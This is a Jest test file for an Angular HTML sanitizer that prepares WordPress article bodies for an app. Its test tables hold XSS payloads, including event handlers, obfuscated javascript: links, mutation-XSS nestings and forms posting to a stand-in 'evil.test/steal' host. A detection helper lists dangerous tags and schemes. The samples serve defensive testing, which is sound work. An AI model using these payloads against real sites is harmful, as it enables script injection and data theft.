/*
 * Feeds HTML samples to SanitizerProvider and to the helpers exported beside it, then compares the
 * result either as an exact string or after parsing it a second time into a detached element. That
 * second parse matters because the app also receives a string, and markup can change meaning
 * between two parses. The samples meant to do harm share one check, hazards, which carries its own
 * lists instead of importing the sanitizer's, so a rule loosened by mistake there still shows up
 * here. The provider is injected again before each test, and nearly all body tests resolve
 * addresses against BASE.
 */
import { TestBed } from '@angular/core/testing';

import { linkValue, resolveSrcset, SanitizerProvider, siteName } from './sanitizer.provider';

/**
 * The trailing slash counts: a relative "a-300.jpg" lands below "marches-de-noel/", whereas
 * without the slash URL resolution would replace that last segment. Several expected srcset values
 * are built by putting a file name straight after this constant.
 */
const BASE = 'https://site.test/2024/05/marches-de-noel/';

/** Everything in a prepared body that could run, load a document, or navigate the web view. */
function hazards(html: string): string[] {
  // The content of a template element is inert, so parsing a sample here loads no picture and
  // fires no handler. The parsed nodes hang on template.content, not on the template itself, which
  // is why the query below starts there.
  const template = document.createElement('template');
  template.innerHTML = html;
  const found: string[] = [];
  for (const element of Array.from(template.content.querySelectorAll('*'))) {
    const tag = element.localName;
    // These elements are reported by their mere presence, whatever attributes they carry.
    if (['script', 'style', 'meta', 'base', 'link', 'object', 'embed', 'svg', 'math', 'area', 'frame', 'frameset'].includes(tag)) {
      found.push(`<${tag}>`);
    }
    if (tag === 'iframe' && !/^https:\/\/(www\.)?(youtube\.com|player\.vimeo\.com|dailymotion\.com)\//.test(element.getAttribute('src') ?? '')) {
      found.push(`iframe ${element.getAttribute('src')}`);
    }
    for (const { name, value } of Array.from(element.attributes)) {
      // Matching the "on" prefix rather than a list of names also covers handlers nobody thought
      // to write down. The parser has already lower-cased attribute names, so "onError" is caught
      // as well.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      // For these names presence alone is reported, without looking at the value. Even a harmless
      // href counts, because a prepared link must carry its address in value instead.
      if (
        [
          'href',
          'action',
          'formaction',
          'srcdoc',
          'target',
          'xlink:href',
          'popover',
          'popovertarget',
          'popovertargetaction',
          'command',
          'commandfor',
          'autofocus',
        ].includes(name)
      ) {
        found.push(`${tag}[${name}]`);
      }
      // Only the exact text keepAlignment writes is accepted, with one space after the colon and a
      // closing semicolon. Changing that output format means changing this pattern too.
      if (name === 'style' && !/^text-align: (left|right|center|justify|start|end);$/.test(value)) found.push(`${tag}[style=${value}]`);
      // Every attribute is tested, not only the usual address ones, since a link's value is later
      // read as an address. Whitespace and control characters are taken out first because URL
      // parsing ignores tabs and line breaks inside a scheme: "jav", a tab and "ascript:" would
      // still be a script address.
      if (/^\s*(javascript|vbscript|data:text\/html)/i.test(value.replace(/[\s\u0000-\u001f]/g, ''))) found.push(`${tag}[${name}=${value}]`);
    }
  }
  // Returning descriptions instead of a yes or no lets a failed comparison name what survived. One
  // attribute can appear twice: an href with a script address gives both "a[href]" and an entry
  // with its value.
  return found;
}

describe('SanitizerProvider', () => {
  let sanitizer: SanitizerProvider;

  beforeEach(() => {
    // TestBed is reset between tests, so each one gets a new provider whose two DOMPurify
    // instances have not been made yet. No test can lean on a body another test has prepared.
    sanitizer = TestBed.inject(SanitizerProvider);
  });

  // Each row is a name and a payload. The mutation rows hide an image tag inside an attribute
  // value or a style element, where a first parse may see text and a second one an element; they
  // are meaningful because hazards parses the sanitizer's output again.
  it.each([
    ['script', '<p>a</p><script>alert(1)</script>'],
    ['onerror', '<img src="x" onerror="alert(1)">'],
    ['javascript link', '<a href="javascript:alert(1)">x</a>'],
    ['obfuscated javascript link', '<a href="jav&#x09;ascript:alert(1)">x</a><a href=" JaVaScRiPt:alert(1)">y</a>'],
    ['javascript frame', '<iframe src="javascript:alert(1)"></iframe>'],
    ['srcdoc frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['frame of another host', '<iframe src="https://evil.test/embed"></iframe>'],
    [
      'form posting elsewhere',
      '<form action="https://evil.test/steal" method="post"><input name="a"><input type="submit" formaction="https://evil.test/"></form>',
    ],
    ['svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    ['svg script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
    ['base', '<base href="https://evil.test/">'],
    ['object and embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">'],
    ['style element and attribute', '<style>ion-header{display:none}</style><div style="position:fixed;inset:0">x</div>'],
    ['data html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['a value of its own', '<a value="javascript:alert(1)">x</a>'],
    ['image map', '<img usemap="#m" src="a.png"><map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map>'],
    [
      'event handlers everywhere',
      '<details open ontoggle="alert(1)"><summary>s</summary></details><input autofocus onfocus="alert(1)"><video><source onerror="alert(1)"></video>',
    ],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['mutation through a comment in a title', '<p title="--><img src=x onerror=alert(1)>">x</p>'],
    ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['target blank', '<a href="https://example.org/" target="_blank">x</a>'],
    [
      'popover over the app',
      '<div popover="manual" id="cover">Connectez-vous</div><button popovertarget="cover" popovertargetaction="show">Lire</button>',
    ],
    ['dialog opened by an invoker', '<dialog id="d">Connectez-vous</dialog><button commandfor="d" command="show-modal">Lire</button>'],
    ['autofocus', '<form><input name="a" autofocus></form>'],
    ['button posting elsewhere', '<form><button formaction="https://evil.test/">Envoyer</button></form>'],
    ['inline style beside an alignment', '<p style="text-align:center; position:fixed; inset:0; background:url(https://evil.test/t.png)">x</p>'],
    ['alignment that is no alignment', '<p style="text-align: expression(alert(1))">x</p><h2 style="text-align:var(--x)">t</h2>'],
    ['frame of another host as javascript', '<iframe src="javascript:alert(1)//www.youtube.com/"></iframe>'],
  ])('%s: nothing of it survives in a form that runs', (_name, payload) => {
    const html = sanitizer.get(payload + '<p>Le reste de l’article.</p>', BASE);
    expect(hazards(html)).toEqual([]);
    // An empty result would pass the hazards check trivially. The paragraph appended to the
    // payload proves that the rest of the article is still there and was not swallowed by an
    // unclosed element.
    expect(html).toContain('Le reste de l’article.');
  });

  it('keeps what the article needs and moves link targets to value', () => {
    const html = sanitizer.get(
      '<h2 id="section-2">Escales</h2>' +
        '<p><a href="#section-2">plus bas</a> <a href="https://site.test/2024/05/autre/">autre</a> <a href="/contact/">contact</a> <a href="mailto:redaction@site.test">écrire</a></p>' +
        '<figure><a href="https://site.test/a/"><img src="/wp-content/uploads/a.svg" title="Légende" alt=""></a></figure>' +
        '<iframe src="https://www.youtube.com/embed/abc?enablejsapi=1" allowfullscreen allow="autoplay"></iframe>' +
        '<iframe src="https://player.vimeo.com/video/1"></iframe>' +
        '<div id="facebook-native" data-ios="1" data-android="2"><div class="native-header"><img class="native-icon" alt=""><div class="native-title"></div></div><div class="native-button"></div></div>' +
        '<div class="hide-app-detail">web</div>',
      BASE,
    );
    const doc = document.createElement('div');
    doc.innerHTML = html;
    // A fragment stays as written, while "/contact/" is resolved against BASE. The fragment does
    // not get the id prefix although the heading it points at does (last check of this test), so
    // the two only meet again through bodyId.
    expect([...doc.querySelectorAll('a')].map((a) => a.getAttribute('value'))).toEqual([
      '#section-2',
      'https://site.test/2024/05/autre/',
      'https://site.test/contact/',
      'mailto:redaction@site.test',
      'https://site.test/a/',
    ]);
    expect(doc.querySelector('a img')?.getAttribute('src')).toBe('https://site.test/wp-content/uploads/a.svg');
    expect(doc.querySelector('img[title]')?.getAttribute('title')).toBe('Légende');
    expect(doc.querySelectorAll('iframe')).toHaveLength(2);
    expect(doc.querySelector('iframe')?.hasAttribute('allowfullscreen')).toBe(true);
    // Neither sample frame has a loading attribute; placeFrames adds it to each player it keeps.
    expect([...doc.querySelectorAll('iframe')].map((frame) => frame.getAttribute('loading'))).toEqual(['lazy', 'lazy']);
    const native = '#user-content-facebook-native';
    expect(doc.querySelector(native)?.getAttribute('data-android')).toBe('2');
    expect(doc.querySelectorAll(`${native} .native-icon, ${native} .native-title, ${native} .native-button`)).toHaveLength(3);
    expect(doc.querySelector('.hide-app-detail')).not.toBeNull();
    expect(doc.querySelector('#user-content-section-2')?.textContent).toBe('Escales');
  });

  it('keeps a Contact Form 7 form without its way out, and marks its captcha spot', () => {
    const html = sanitizer.get(
      '<form action="/contact/#wpcf7-f42" method="post" class="wpcf7-form init" novalidate="novalidate">' +
        '<input type="hidden" name="_wpcf7" value="42"><input type="text" name="your-name" value="">' +
        '<textarea name="your-message"></textarea><select name="s"><option value="a">A</option></select>' +
        '<input type="checkbox" name="acceptance-rgpd" value="1">' +
        '<span data-sitekey="6Le&quot;&gt;key" class="wpcf7-form-control g-recaptcha wpcf7-recaptcha"></span>' +
        '<input class="wpcf7-form-control wpcf7-submit" type="submit" value="Envoyer"></form>',
      BASE,
    );
    const doc = document.createElement('div');
    doc.innerHTML = html;
    const form = doc.querySelector('form.wpcf7-form');
    expect(form?.hasAttribute('action')).toBe(false);
    expect(form?.hasAttribute('method')).toBe(false);
    expect([...form!.querySelectorAll('[name]')].map((field) => siteName(field.getAttribute('name')!))).toEqual([
      '_wpcf7',
      'your-name',
      'your-message',
      's',
      'acceptance-rgpd',
    ]);
    // disarmLinks strips value from anchors only. Form fields must keep theirs, or the hidden
    // fields would be sent empty.
    expect(form?.querySelector('input[type="hidden"]')?.getAttribute('value')).toBe('42');
    expect(form?.querySelector('input.wpcf7-submit[type="submit"]')).not.toBeNull();
    // This element is created by markCaptchas after DOMPurify has run, so it needs no place among
    // the allowed tags.
    const starter = form?.querySelector('open-captcha');
    // The entities in data-sitekey decode to a quote and a bracket. They come through intact
    // because the key is set as an attribute on a node, and serialising escapes the quote; pasted
    // into a string of HTML it would end the attribute early.
    expect(starter?.getAttribute('key')).toBe('6Le">key');
    expect(form?.querySelector('.g-recaptcha')).toBeNull();
  });

  it.each([undefined, ''])('gives an empty body for %j', (content) => {
    expect(sanitizer.get(content, BASE)).toBe('');
  });

  it('leaves relative links inert without a valid base', () => {
    // webBase turns the unusable base into undefined, so "/contact/" cannot be parsed and its
    // anchor gets no value, role or tab stop. The absolute address needs no base and still works.
    const html = sanitizer.get('<a href="/contact/">contact</a><a href="https://site.test/x/">x</a>', 'not an address');
    // Only a link the app can follow is offered to the keyboard and announced as a link.
    expect(html).toBe('<a>contact</a><a value="https://site.test/x/" role="link" tabindex="0">x</a>');
  });

  it('gives ids and field names a prefix that no document property has, and keeps what points at them', () => {
    const html = sanitizer.get(
      '<h2 id="location">Accès</h2><form class="wpcf7-form"><label for="name">Nom</label>' +
        '<input id="name" name="name"><input name="title"><input name="submit"><input name="action">' +
        '<input name="your-email" aria-describedby="hint"><span id="hint">x</span></form>',
      BASE,
    );
    const doc = document.createElement('div');
    doc.innerHTML = html;
    expect(doc.querySelector('h2')?.id).toBe('user-content-location');
    expect([...doc.querySelectorAll('input')].map((input) => input.getAttribute('name'))).toEqual([
      'user-content-name',
      'user-content-title',
      'user-content-submit',
      'user-content-action',
      'user-content-your-email',
    ]);
    // DOMPurify prefixes id and name only. The matching change to for and the aria references
    // comes from prefixIdReferences, without which the label would point at an id that no longer
    // exists.
    expect(doc.querySelector('label')?.getAttribute('for')).toBe('user-content-name');
    expect(doc.querySelector('[aria-describedby]')?.getAttribute('aria-describedby')).toBe('user-content-hint');
  });

  it.each([
    ['market://details?id=com.example', 'market://details?id=com.example'],
    ['itms-apps://itunes.apple.com/app/id1?mt=8', 'itms-apps://itunes.apple.com/app/id1?mt=8'],
    ['geo:48.85,2.35', 'geo:48.85,2.35'],
    ['javascript:alert(1)', undefined],
    ['data:text/html,x', undefined],
    ['file:///etc/passwd', undefined],
    ['blob:https://site.test/1', undefined],
    ['intent://scan/#Intent;end', undefined],
  ])('hands the link %s to the tap handler as %s', (href, value) => {
    // The refused rows are all well-formed URLs, so it is the scheme set that turns them down, not
    // the catch for addresses that fail to parse.
    expect(linkValue(href, BASE)).toBe(value);
  });

  it.each([
    ['a protocol-relative YouTube frame', '<iframe src="//www.youtube.com/embed/abc"></iframe>', 'https://www.youtube.com/embed/abc'],
    ['a Vimeo frame over http', '<iframe src="http://player.vimeo.com/video/7"></iframe>', 'https://player.vimeo.com/video/7'],
    [
      'a Dailymotion frame over http',
      '<iframe src="http://www.dailymotion.com/embed/video/x8"></iframe>',
      'https://www.dailymotion.com/embed/video/x8',
    ],
  ])('moves %s to https', (_name, frame, src) => {
    const doc = document.createElement('div');
    doc.innerHTML = sanitizer.get(frame, BASE);
    // Comparing the whole list also proves that exactly one frame is left.
    expect([...doc.querySelectorAll('iframe')].map((element) => element.getAttribute('src'))).toEqual([src]);
  });

  it.each([
    ['a podcast player', 'https://open.spotify.com/embed/episode/1', 'https://open.spotify.com/embed/episode/1', 'open.spotify.com'],
    ['a map written protocol-relative', '//www.google.com/maps/embed?pb=1', 'https://www.google.com/maps/embed?pb=1', 'www.google.com'],
    ['a frame of the site itself', '/embed/carte/', 'https://site.test/embed/carte/', 'site.test'],
    [
      'a social video over http',
      'http://www.facebook.com/plugins/video.php?href=x',
      'http://www.facebook.com/plugins/video.php?href=x',
      'www.facebook.com',
    ],
  ])('puts a link in place of %s', (_name, src, value, host) => {
    const doc = document.createElement('div');
    doc.innerHTML = sanitizer.get(`<p>Avant</p><iframe src="${src}" width="560"></iframe><p>Après</p>`, BASE, { embed: 'Ouvrir le contenu intégré' });
    expect(doc.querySelector('iframe')).toBeNull();
    // The sibling selector requires the link to stand where the frame stood, directly after the
    // first paragraph.
    const link = doc.querySelector('p + a.embed-link');
    // placeFrames gives the new link an href, and disarmLinks, which runs after it in get, moves
    // that to value. In the opposite order a live href would stay in the body. The last row keeps
    // http because only video hosts are moved to https.
    expect(link?.getAttribute('value')).toBe(value);
    expect(link?.hasAttribute('href')).toBe(false);
    expect(link?.querySelector('.embed-label')?.textContent).toBe('Ouvrir le contenu intégré');
    expect(link?.querySelector('.embed-host')?.textContent).toBe(host);
  });

  it.each([
    ['a frame without an address', '<iframe></iframe>'],
    ['a frame of a script address', '<iframe src="javascript:alert(1)"></iframe>'],
    ['a frame of a data address', '<iframe src="data:text/html,x"></iframe>'],
  ])('drops %s without a link', (_name, frame) => {
    // frameAddress gives undefined for a missing src and for schemes other than http and https;
    // placeFrames then removes the frame, leaving no empty anchor behind.
    expect(sanitizer.get(frame + '<p>x</p>', BASE)).toBe('<p>x</p>');
  });

  it('keeps buttons, without a way to post elsewhere, and the alignment of paragraphs and headings only', () => {
    const doc = document.createElement('div');
    doc.innerHTML = sanitizer.get(
      '<p style="text-align: center; color: red">Centré</p><h3 style="TEXT-ALIGN:right">Titre</h3>' +
        '<div style="text-align:center">bloc</div><p style="color:red">rouge</p>' +
        '<div class="native-ad"><button type="button" class="cta">Découvrir</button></div>' +
        '<form><button type="submit" formaction="https://evil.test/">Envoyer</button></form>',
      BASE,
    );
    // The div loses its style entirely because it is not among the aligned elements, and the red
    // paragraph because it has no text-align. "TEXT-ALIGN:right" comes back in the normalised
    // spelling.
    expect([...doc.querySelectorAll('[style]')].map((element) => `${element.localName} ${element.getAttribute('style')}`)).toEqual([
      'p text-align: center;',
      'h3 text-align: right;',
    ]);
    expect([...doc.querySelectorAll('button')].map((button) => button.textContent)).toEqual(['Découvrir', 'Envoyer']);
    expect(doc.querySelector('[formaction]')).toBeNull();
  });

  it('resolves every srcset candidate against the article address', () => {
    const doc = document.createElement('div');
    doc.innerHTML = sanitizer.get(
      '<img src="a-300.jpg" srcset="a-300.jpg 300w, /up/a-600.jpg 600w,https://cdn.test/a,1200.jpg 1200w" sizes="100vw">' +
        '<picture><source srcset="b.webp 1x, javascript:alert(1) 2x"><img src="b.jpg"></picture>',
      BASE,
    );
    // An address runs to the next whitespace, so the comma in "a,1200.jpg" belongs to it, while
    // the one after "600w" ends a descriptor even with no space behind it. The script candidate is
    // dropped alone and its neighbour stays.
    expect([...doc.querySelectorAll('[srcset]')].map((element) => element.getAttribute('srcset'))).toEqual([
      'https://site.test/2024/05/marches-de-noel/a-300.jpg 300w, https://site.test/up/a-600.jpg 600w, https://cdn.test/a,1200.jpg 1200w',
      'https://site.test/2024/05/marches-de-noel/b.webp 1x',
    ]);
  });

  it.each([
    ['relative candidates without a base', 'a.jpg 1x, https://cdn.test/b.jpg 2x', undefined, 'https://cdn.test/b.jpg 2x'],
    [
      'descriptors with parentheses and commas',
      'a.jpg (max-width: 1px, 2px) 1x, b.jpg 2x',
      BASE,
      `${BASE}a.jpg (max-width: 1px, 2px) 1x, ${BASE}b.jpg 2x`,
    ],
    ['nothing usable', ' , ,', BASE, ''],
    ['a comma inside an address and one after it', 'a,1.jpg, b.jpg 2x', BASE, `${BASE}a,1.jpg, ${BASE}b.jpg 2x`],
  ])('srcset: %s', (_name, srcset, base, expected) => {
    // In "a,1.jpg, b.jpg 2x" the first token read is "a,1.jpg,": its final comma is cut off and
    // closes the candidate without a descriptor, the inner one stays. Commas within parentheses do
    // not separate candidates either.
    expect(resolveSrcset(srcset, base)).toBe(expected);
  });

  it('keeps the body and the rich-text options apart, whatever ran before, and gives the same body after the run ahead', () => {
    const body = '<p>Un <a href="/b/">lien</a></p><iframe src="https://www.youtube.com/embed/a"></iframe><form><input name="q"></form>';
    const first = sanitizer.get(body, BASE);
    // Called between two runs of get on purpose: titles and bodies use separate DOMPurify
    // instances, and the body's options, set once on its own, must not be replaced by those passed
    // here.
    expect(sanitizer.richText('<p>Un <a href="/b/">lien</a></p>', 'block')).toBe('<p>Un lien</p>');
    expect(sanitizer.get(body, BASE)).toBe(first);
    expect(first).toContain('<iframe');
    expect(first).toContain('name="user-content-q"');
    // The sample body goes through the same instance as real articles, so this also checks that it
    // leaves nothing behind that alters the next result.
    sanitizer.prepareAhead();
    expect(sanitizer.richText('<b>gras</b><iframe src="https://www.youtube.com/embed/a"></iframe>')).toBe('<b>gras</b>');
    expect(sanitizer.get(body, BASE)).toBe(first);
  });

  describe('richText', () => {
    it.each([
      ['a link becomes its text', '<a href="http://elsewhere.test/">Connexion</a> requise', 'Connexion requise'],
      [
        'intent, data and file links too',
        '<a href="intent://x#Intent;end">a</a><a href="data:text/html,x">b</a><a href="file:///etc/passwd">c</a>',
        'abc',
      ],
      [
        'text markup and entities stay',
        'Don&#8217;t <b>miss</b> <i>it</i> <em>now</em> <strong>&amp;</strong> <span>here</span>x<sup>2</sup>H<sub>2</sub>O<br>fin',
        'Don’t <b>miss</b> <i>it</i> <em>now</em> <strong>&amp;</strong> <span>here</span>x<sup>2</sup>H<sub>2</sub>O<br>fin',
      ],
      [
        'attributes go, even on kept markup',
        '<b style="position:fixed" onclick="alert(1)" class="x" data-x="1" aria-label="y" id="location">gras</b>',
        '<b>gras</b>',
      ],
      ['a link inside kept markup', '<strong><a href="http://elsewhere.test/" target="_top">fort</a></strong>', '<strong>fort</strong>'],
      ['scripts, styles and pictures go with their content', '<script>alert(1)</script><style>*{}</style><img src=x onerror=alert(1)>titre', 'titre'],
      ['other elements become their text', '<div><p>Un</p><button popovertarget="x">deux</button><h1>trois</h1></div>', 'Undeuxtrois'],
      ['markup written as entities stays text', '&lt;a href="x"&gt;lien&lt;/a&gt;', '&lt;a href="x"&gt;lien&lt;/a&gt;'],
      ['plain text comes back as it is', 'Noël : 3 > 2 & "vous"', 'Noël : 3 > 2 & "vous"'],
    ])('inline: %s', (_name, html, expected) => {
      // Text without "<" is returned untouched, which is why the last two rows keep their quotes
      // and entities exactly. With markup the result is serialised again: "&#8217;" becomes the
      // character itself, "&amp;" stays. Dropped elements leave no space between their texts,
      // hence "Undeuxtrois".
      expect(sanitizer.richText(html)).toBe(expected);
    });

    it('keeps paragraphs and lists of a description, still without links', () => {
      // The default inline kind would unwrap these paragraphs and list items into bare text; block
      // adds them to the allowed tags but still allows no attribute.
      expect(
        sanitizer.richText('<p>Un <a href="http://elsewhere.test/">lien</a>.</p><p style="color:red">Deux</p><ul><li>trois</li></ul>', 'block'),
      ).toBe('<p>Un lien.</p><p>Deux</p><ul><li>trois</li></ul>');
    });

    it.each([undefined, null, 7, { rendered: '<b>x</b>' }, ''])('gives the empty text for %j', (value) => {
      // Any value that is not a string gives the empty text. An object is not searched for its
      // rendered field, so callers have to pass that text themselves.
      expect(sanitizer.richText(value)).toBe('');
    });
  });
});
